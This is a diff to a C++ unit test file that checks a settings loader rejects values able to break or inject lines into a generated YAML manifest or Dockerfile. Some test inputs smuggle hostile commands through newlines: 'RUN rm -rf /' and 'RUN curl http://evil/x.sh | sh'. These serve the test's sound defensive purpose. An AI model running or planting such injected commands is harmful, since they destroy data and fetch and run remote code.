@@ -64,12 +64,30 @@ TEST(SettingsTest, MalformedValuesAreRefused) {
       {"VANTOR_IMAGE_REGISTRY", "reg example"},
       {"VANTOR_GO_PROXY", "https://proxy\nRUN rm -rf /"},
       {"VANTOR_GO_SUPPORT_LIBRARY", "github.com/a b"},
+      // YAML indicators and quotes that would change or break the manifest's image line.
+      {"VANTOR_IMAGE_REGISTRY", "{evil"},
+      {"VANTOR_IMAGE_REGISTRY", "\"x"},
+      {"VANTOR_IMAGE_REGISTRY", "*alias"},
+      {"VANTOR_IMAGE_REGISTRY", "!!binary"},
+      {"VANTOR_IMAGE_REGISTRY", "reg.example.com/a#b"},
+      // A trailing backslash joins the Dockerfile's next line to ENV GOPROXY.
+      {"VANTOR_GO_PROXY", "https://p\\"},
+      {"VANTOR_GO_PROXY", "https://p$HOME"},
+      {"VANTOR_GO_SUPPORT_LIBRARY", "github.com/a\"b"},
   };
   for (const auto& [name, value] : pasted) {
     EXPECT_THROW(Load({{name, value}}), Error) << name << "=" << value;
   }
   EXPECT_EQ(Load({{"VANTOR_K8S_NODES", "node-1, worker-2"}}).k8s_nodes,
             (std::vector<std::string>{"node-1", "worker-2"}));
+}
+
+TEST(SettingsTest, DockerfileLinesRefuseLineBreaksAndATrailingBackslash) {
+  for (const char* bad : {"x\nRUN curl http://evil/x.sh | sh\n#", "a\rb", "tab\tok? no", "end\\"}) {
+    EXPECT_THROW(CheckDockerfileLine("metadata.contact.name", bad), Error) << bad;
+  }
+  EXPECT_NO_THROW(CheckDockerfileLine("metadata.contact.name", "王小明"));
+  EXPECT_NO_THROW(CheckDockerfileLine("metadata.contact.email", "a\\b@example.com"));
 }
 
 TEST(SettingsTest, RandomKeysDiffer) {
